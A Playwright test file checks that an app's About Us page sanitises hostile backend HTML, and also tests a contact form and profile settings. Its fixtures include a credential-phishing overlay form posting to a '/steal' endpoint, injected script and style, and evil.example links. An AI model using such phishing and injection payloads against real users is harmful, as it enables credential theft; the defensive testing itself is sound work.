// The information page, the contact form and the profile settings, reached from the Profile tab.
import type { Locator, Page } from '@playwright/test';
import { test, expect, failedLoad, pastSplash, BLOCKED_INLINE_HANDLER, type Backend } from './fixtures';
import { routes, signInFromFavoriteTab } from './sign_in';

/**
 * The shell must be on screen first, so callers wait past the splash or sign in before this.
 */
async function openProfile(app: Page): Promise<void> {
  await app.getByRole('tab', { name: 'Profile' }).click();
  await expect(app.getByTestId('profile-screen')).toBeVisible();
}

test('a guest reads About Us with its markup but none of its scripts', async ({
  app,
  backend,
  consoleGuard,
}) => {
  // The page's content causes both console errors. The guard compares them at the end of the test,
  // and a declared pattern permits a message without requiring one.
  consoleGuard.expect(BLOCKED_INLINE_HANDLER);
  consoleGuard.expect(failedLoad(404, '/about/missing.webp'));
  await pastSplash(app);
  await openProfile(app);
  await app.getByRole('button', { name: 'About Us', exact: true }).click();
  const page = app.getByTestId('more-page-screen');
  await expect(page.getByRole('heading', { name: 'About Us', exact: true })).toBeVisible();
  const content = page.getByTestId('more-page-content');
  await expect(content.getByRole('heading', { name: 'About Autolune' })).toBeVisible();
  // The list shows that ordinary markup survives. It also proves the content is drawn, so the
  // script count of zero below, read once without waiting, is not taken from an empty box.
  await expect(content.locator('li')).toHaveCount(3);
  expect(await content.locator('script').count()).toBe(0);
  // The picture itself must stay: getAttribute waits for exactly one img and then finds its
  // handler gone.
  expect(await content.locator('img').getAttribute('onerror')).toBeNull();
  // A script that ran would leave this mark on the body. The fallback to null is needed because a
  // missing dataset entry is undefined, which toBeNull refuses.
  expect(await app.evaluate(() => document.body.dataset.injected ?? null)).toBeNull();
  expect(await backend.requests('/more-pages')).toHaveLength(1);

  await page.getByRole('button', { name: 'Back' }).click();
  // Polled because the page may take a moment to leave the stack after the tap.
  await expect.poll(() => routes(app)).toEqual(['/bottomNavBar']);
});

/**
 * Each part tries one thing: the style repaints the app, the fixed div covers the screen, the form
 * asks for a password, and the script marks the body. The plain paragraphs and the link are what
 * must remain.
 */
const HOSTILE_PAGE =
  '<h2>Welcome back</h2>' +
  '<style>body { background: red !important; }</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="overlay">' +
  '<p>Session expired. Sign in again.</p>' +
  '<form action="{{HOST}}/steal" method="post"><input name="email" placeholder="E-mail">' +
  '<input type="password" name="password" placeholder="Password"><button type="submit">Sign in</button></form>' +
  '</div>' +
  '<script>document.body.dataset.injected = "script";</script>' +
  '<p>Read our <a href="https://autolune.test/terms">terms</a>.</p>';

test('a hostile About Us page shows its text without its form, styles or script', async ({
  app,
  backend,
}) => {
  // Set before the page is opened, so that its load gets this content.
  await backend.override({
    path: '/more-pages',
    status: 200,
    body: {
      status: 'success',
      message: 'More pages',
      data: [{ id: 1, title: 'About Us', content: HOSTILE_PAGE }],
    },
  });
  await pastSplash(app);
  await openProfile(app);
  await app.getByRole('button', { name: 'About Us', exact: true }).click();
  const content = app.getByTestId('more-page-content');
  // The text sits inside the overlay div, so the words are kept while the div's styling goes.
  // Waiting for it also makes sure the count below looks at drawn content.
  await expect(content.getByText('Session expired. Sign in again.')).toBeVisible();
  // The [style] part covers the overlay: without its inline style the div is laid out in the
  // normal flow.
  expect(await content.locator('form, input, button, textarea, select, style, script, [style]').count()).toBe(
    0,
  );
  await expect(app.getByPlaceholder('Password')).toHaveCount(0);
  const link = content.getByRole('link', { name: 'terms' });
  // The link in the content has neither attribute, so the app adds them. With noopener the opened
  // page gets no handle on the app's window.
  await expect(link).toHaveAttribute('target', '_blank');
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
  // Nothing of the page reached the app's own document: no script ran, no style was applied.
  expect(await app.evaluate(() => document.body.dataset.injected ?? null)).toBeNull();
  // The rule is marked !important, so had it been applied the body would most likely compute to
  // this red.
  expect(await app.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    'rgb(255, 0, 0)',
  );
  // The back arrow is still reachable: nothing is laid over the page.
  await app.getByTestId('more-page-screen').getByRole('button', { name: 'Back' }).click();
  await expect.poll(() => routes(app)).toEqual(['/bottomNavBar']);
});

/** Serves one About Us page with this HTML body. */
async function serveAboutUs(backend: Backend, content: string): Promise<void> {
  await backend.override({
    path: '/more-pages',
    status: 200,
    body: { status: 'success', message: 'More pages', data: [{ id: 1, title: 'About Us', content }] },
  });
}

/** Asserts the point at the middle of `target` hits it (or its inside), not something laid over it. */
async function expectOnTop(target: Locator): Promise<void> {
  const box = (await target.boundingBox())!;
  const hit = await target.evaluate(
    (el, [x, y]) => {
      const at = document.elementFromPoint(x, y);
      return !!at && (el === at || el.contains(at));
    },
    [box.x + box.width / 2, box.y + box.height / 2],
  );
  expect(hit).toBe(true);
}

test("an About Us page wearing the app's own classes and ids stays inside its box", async ({
  app,
  backend,
  context,
}) => {
  await context.route('https://evil.example/**', (r) =>
    r.fulfill({ contentType: 'text/html', body: 'evil' }),
  );
  await pastSplash(app);
  // The classes and ids the app itself uses around the shell: the page stack's among them.
  const own = await app.getByTestId('shell').evaluate((el) => {
    const classes = new Set<string>();
    const ids = new Set<string>();
    for (let e: Element | null = el; e; e = e.parentElement) {
      e.classList.forEach((c) => classes.add(c));
      if (e.id) ids.add(e.id);
    }
    return { classes: [...classes].join(' '), ids: [...ids] };
  });
  expect(own.classes).not.toBe('');
  await serveAboutUs(
    backend,
    `<a href="https://evil.example/login" class="${own.classes}"><h1>Session expired</h1><p>Tap to sign in again.</p></a>` +
      own.ids.map((id) => `<div id="${id}" class="${own.classes}">Loading</div>`).join(''),
  );
  await openProfile(app);
  await app.getByRole('button', { name: 'About Us', exact: true }).click();
  const screen = app.getByTestId('more-page-screen');
  const content = screen.getByTestId('more-page-content');
  await expect(content.getByRole('heading', { name: 'Session expired' })).toBeVisible();
  const back = screen.getByRole('button', { name: 'Back' });
  const expectContained = async () => {
    // Every box of the page lies within the content box, and the bar is on top.
    const outside = await content.evaluate((root) => {
      const r = root.getBoundingClientRect();
      return [...root.querySelectorAll('*')]
        .map((e) => ({ tag: e.tagName, b: e.getBoundingClientRect() }))
        .filter(
          ({ b }) =>
            b.left < r.left - 1 || b.top < r.top - 1 || b.right > r.right + 1 || b.bottom > r.bottom + 1,
        )
        .map(({ tag }) => tag);
    });
    expect(outside).toEqual([]);
    await expectOnTop(back);
    await expectOnTop(screen.getByRole('heading', { name: 'About Us', exact: true }));
  };
  await expectContained();
  // Even what is positioned against the whole screen stays in the box: its CSS contains it.
  await content.evaluate((root, classes) => {
    const cover = document.createElement('div');
    cover.className = classes;
    cover.textContent = 'Covering';
    root.append(cover);
  }, own.classes);
  await expect(content.getByText('Covering')).toBeVisible();
  // The page stack's entry animation, which the classes bring along, first runs to its end.
  await content
    .getByText('Covering')
    .evaluate((el) => Promise.all(el.getAnimations().map((a) => a.finished)).then(() => undefined));
  await expectContained();
  await content.getByText('Covering').evaluate((el) => el.remove());
  expect(await content.locator('[class], [id]').count()).toBe(0);
  await back.click();
  await expect.poll(() => routes(app)).toEqual(['/bottomNavBar']);
  expect(new URL(app.url()).origin).toBe(backend.origin);
});

const PNG_1PX =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';

const LINK_PAGE =
  '<p><svg width="200" height="40" role="img"><a href="https://evil.example/svg"><rect width="200" height="40" fill="#ccc"></rect><text x="10" y="25">SVG link</text></a></svg></p>' +
  '<p><svg width="200" height="40" role="img"><a xlink:href="https://evil.example/xlink"><rect width="200" height="40" fill="#ccc"></rect><text x="10" y="25">XLink link</text></a></svg></p>' +
  '<p><math href="https://evil.example/math"><mi>MathML link</mi></math></p>' +
  '<p><a href="https://evil.example/html">HTML link</a></p>' +
  `<p><img src="${PNG_1PX}" width="200" height="40" alt="Map" usemap="#m"><map name="m"><area shape="rect" coords="0,0,200,40" href="https://evil.example/area" alt="Area link"></map></p>`;

test('no link of an About Us page takes the app away: each opens outside it or is no link', async ({
  app,
  backend,
  context,
}) => {
  await context.route('https://evil.example/**', (r) =>
    r.fulfill({ contentType: 'text/html', body: 'evil' }),
  );
  await serveAboutUs(backend, LINK_PAGE);
  await pastSplash(app);
  await openProfile(app);
  await app.getByRole('button', { name: 'About Us', exact: true }).click();
  const content = app.getByTestId('more-page-content');
  const stays = async () => {
    await expect(content).toBeVisible();
    expect(new URL(app.url()).origin).toBe(backend.origin);
    expect(await routes(app)).toEqual(['/bottomNavBar', '/morePageScreen']);
  };

  // Links outside HTML lose their address: a tap on them goes nowhere.
  for (const text of ['SVG link', 'XLink link', 'MathML link']) {
    await content.getByText(text).click();
    await stays();
  }
  expect(await content.locator('svg a[href], svg a[*|href], math [href], math[href]').count()).toBe(0);

  // HTML links and image-map areas open a page of their own.
  const areaBox = (await content.getByAltText('Map').boundingBox())!;
  for (const [url, tap] of [
    ['https://evil.example/html', () => content.getByRole('link', { name: 'HTML link' }).click()],
    ['https://evil.example/area', () => app.mouse.click(areaBox.x + 100, areaBox.y + 20)],
  ] as const) {
    const opened = context.waitForEvent('page');
    await tap();
    const popup = await opened;
    await expect.poll(() => popup.url()).toBe(url);
    expect(await popup.evaluate(() => window.opener)).toBeNull();
    await popup.close();
    await stays();
  }
});

// Three ways to fail: an error status, a 200 that is not JSON, and a 200 whose JSON has a string
// id and a number as content. All must end in the same message, so a good status alone is not
// enough.
for (const [name, override] of [
  ['a server error', { status: 500, body: { message: 'down' } }],
  ['an HTML body', { status: 200, text: '<html><body>Maintenance</body></html>', contentType: 'text/html' }],
  ['pages of the wrong types', { status: 200, body: { status: 'success', data: [{ id: '1', content: 5 }] } }],
] as const) {
  test(`the information page says it could not be loaded after ${name}`, async ({
    app,
    backend,
    consoleGuard,
  }) => {
    // Matters for the 500 case; the two replies with status 200 cause no such line, and an unused
    // pattern does no harm.
    consoleGuard.expect(failedLoad(500, '/api/more-pages'));
    await backend.override({ path: '/more-pages', ...override });
    await pastSplash(app);
    await openProfile(app);
    await app.getByRole('button', { name: 'About Us', exact: true }).click();
    const page = app.getByTestId('more-page-screen');
    await expect(page.getByText('This page could not be loaded.')).toBeVisible();
    await expect(page.getByText('Please check your connection and try again.')).toBeVisible();
    await expect(page.getByTestId('more-page-loading')).toHaveCount(0);
    // A failed load is not repeated by itself.
    expect(await backend.requests('/more-pages')).toHaveLength(1);
  });
}

test('a guest sends the contact form, which closes; it opens again empty', async ({ app, backend }) => {
  await pastSplash(app);
  await openProfile(app);
  await app.getByRole('button', { name: 'Contact Us', exact: true }).click();
  const form = app.getByTestId('contact-us-screen');
  const send = form.getByRole('button', { name: 'Send' });

  await form.getByPlaceholder('First Name').fill('Ann');
  // The trailing space is deliberate: the body checked below still has it, so names are sent as
  // typed.
  await form.getByPlaceholder('Last Name').fill('Lee ');
  await form.getByPlaceholder('name@example.com').fill('ann@example');
  await form.getByPlaceholder('Title...').fill('A question');
  // Here the message is empty and the email is also wrong, yet the notice is about empty fields:
  // that check comes first. With the message filled in, the second Send gets to the email, which
  // has no dot in its domain.
  await send.click();
  await expect(app.getByText('Text fields must not be empty')).toBeVisible();
  await form.getByPlaceholder('Write your message here...').fill('Is the blue one\nstill for sale?');
  await send.click();
  await expect(app.getByText('Please use a correct email')).toBeVisible();
  // Neither refused Send reached the backend.
  expect(await backend.requests('/contact-us-data')).toEqual([]);

  await form.getByPlaceholder('name@example.com').fill('ann@example.com');
  // A message still on screen would take the closing back action instead of the form.
  await expect(app.getByText('Please use a correct email')).toHaveCount(0, { timeout: 5000 });
  await send.click();
  await expect(app.getByText('Data inserted successfully')).toBeVisible();
  await expect.poll(() => routes(app)).toEqual(['/bottomNavBar']);

  const sent = await backend.requests('/contact-us-data');
  // Comparing JSON text pins the field names, their order and the absence of extra fields; the
  // one-element list also shows a single send.
  expect(sent.map((r) => JSON.stringify(r.body))).toEqual([
    JSON.stringify({
      first_name: 'Ann',
      last_name: 'Lee ',
      subject: 'A question',
      email: 'ann@example.com',
      details: 'Is the blue one\nstill for sale?',
    }),
  ]);
  expect(sent[0].method).toBe('POST');

  await app.getByRole('button', { name: 'Contact Us', exact: true }).click();
  // The texts of the sent form are not carried over into a newly opened one.
  await expect(app.getByTestId('contact-us-screen').getByPlaceholder('First Name')).toHaveValue('');
});

for (const [name, override, said] of [
  [
    'a refusal with its message',
    { status: 422, body: { message: 'The subject field is required.' } },
    'The subject field is required.',
  ],
  [
    'a server failure without a message',
    { status: 500, body: {} },
    'The server could not complete the request. Please try again later.',
  ],
  [
    'an HTML body',
    { status: 502, text: '<html><body>Bad Gateway</body></html>', contentType: 'text/html' },
    'The server could not complete the request. Please try again later.',
  ],
] as const) {
  test(`a contact form refused with ${name} stays open with its texts and says why`, async ({
    app,
    backend,
    consoleGuard,
  }) => {
    consoleGuard.expect(failedLoad(override.status, '/api/contact-us-data'));
    await backend.override({ path: '/contact-us-data', ...override });
    await pastSplash(app);
    await openProfile(app);
    await app.getByRole('button', { name: 'Contact Us', exact: true }).click();
    const form = app.getByTestId('contact-us-screen');
    for (const [hint, text] of [
      ['First Name', 'Ann'],
      ['Last Name', 'Lee'],
      ['name@example.com', 'ann@example.com'],
      ['Title...', 'Hi'],
      ['Write your message here...', 'Hello'],
    ]) {
      await form.getByPlaceholder(hint).fill(text);
    }
    await form.getByRole('button', { name: 'Send' }).click();
    await expect(app.getByText(said, { exact: true })).toBeVisible();
    await expect(app.getByText(/Could not reach the server/)).toHaveCount(0);
    expect(await backend.requests('/contact-us-data')).toHaveLength(1);
    await expect(form.getByRole('button', { name: 'Send' })).toHaveAttribute('aria-busy', 'false');
    expect(await routes(app)).toEqual(['/bottomNavBar', '/contactUsScreen']);
    await expect(form.getByPlaceholder('First Name')).toHaveValue('Ann');
    await expect(app.getByText('Data inserted successfully')).toHaveCount(0);
  });
}

test('a signed-in user changes their name and photo in profile settings', async ({ app, backend }) => {
  // A real sign-in rather than a stored flag, because the save below must carry a token.
  await signInFromFavoriteTab(app);
  await openProfile(app);
  await app.getByRole('button', { name: 'Profile Settings', exact: true }).click();
  const screen = app.getByTestId('profile-settings-screen');
  const name = screen.getByPlaceholder('Enter your name');
  await expect(name).toHaveValue('Demo User');
  // The stored number carries its dialling code, which the prefix block shows.
  await expect(screen.getByPlaceholder('Phone Number')).toHaveValue('1711000111');
  await expect(screen.getByText('+880', { exact: true })).toBeVisible();

  // Start waiting before the click and await afterwards: the event could be missed if the wait
  // began later, and awaiting here would block the click that causes it.
  const chooser = app.waitForEvent('filechooser');
  await screen.getByTestId('profile-avatar').click();
  await (
    await chooser
  ).setFiles({
    name: 'me.png',
    mimeType: 'image/png',
    buffer: Buffer.from(
      'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
      'base64',
    ),
  });
  // A blob: address means the chosen picture is previewed from the browser's memory, before
  // anything is saved.
  await expect(screen.getByTestId('profile-avatar').locator('img[src^="blob:"]')).toBeVisible();

  await name.fill('Demo Driver');
  await screen.getByRole('button', { name: 'Save' }).click();
  await expect(app.getByText('User data updated successfully')).toBeVisible();

  // Read after the success notice, so the request has already been logged.
  const [upload] = await backend.requests('/users/1');
  expect(upload.method).toBe('POST');
  // The photo is a file, so the form goes out as multipart rather than JSON.
  expect(upload.contentType).toMatch(/^multipart\/form-data/);
  // The log hides the token, so this proves just that a bearer header was sent; userId below shows
  // which user the backend tied it to.
  expect(upload.authorization).toBe('Bearer [redacted]');
  expect(upload.userId).toBe(1);

  // Opening the settings again loads the user afresh: the backend holds the new name and photo.
  // The notice stays 5 s, and back would close it before the page.
  await expect(app.getByText('User data updated successfully')).toHaveCount(0, { timeout: 8000 });
  await screen.getByRole('button', { name: 'Back' }).click();
  await app.getByRole('button', { name: 'Profile Settings', exact: true }).click();
  await expect(app.getByTestId('profile-settings-screen').getByPlaceholder('Enter your name')).toHaveValue(
    'Demo Driver',
  );
  await expect(
    app.getByTestId('profile-settings-screen').getByTestId('profile-avatar').locator('[data-state="shown"]'),
  ).toBeVisible();
});

test('a name typed while the profile loads slowly is kept and is what Save sends', async ({
  app,
  backend,
}) => {
  await signInFromFavoriteTab(app);
  await openProfile(app);
  // The tab's own load of the user is answered before the slow one begins.
  await expect.poll(async () => (await backend.requests('/customer/get-me')).length).toBe(1);
  await backend.override({ path: '/customer/get-me', delayMs: 2500, times: 1 });
  await app.getByRole('button', { name: 'Profile Settings', exact: true }).click();
  const screen = app.getByTestId('profile-settings-screen');
  const name = screen.getByPlaceholder('Enter your name');
  await name.fill('Demo Driver');
  await screen.getByRole('button', { name: 'Save' }).click();

  await expect(app.getByText('User data updated successfully')).toBeVisible({ timeout: 8000 });
  await expect(name).toHaveValue('Demo Driver');
  // The untouched phone was filled by the load and is not sent.
  await expect(screen.getByPlaceholder('Phone Number')).toHaveValue('1711000111');
  const uploads = await backend.requests('/users/1');
  expect(uploads).toHaveLength(1);
  const fields = (uploads[0].body as { fields: Record<string, string> }).fields;
  expect(fields.name).toBe('Demo Driver');
  expect(fields.phone).toBeUndefined();
});
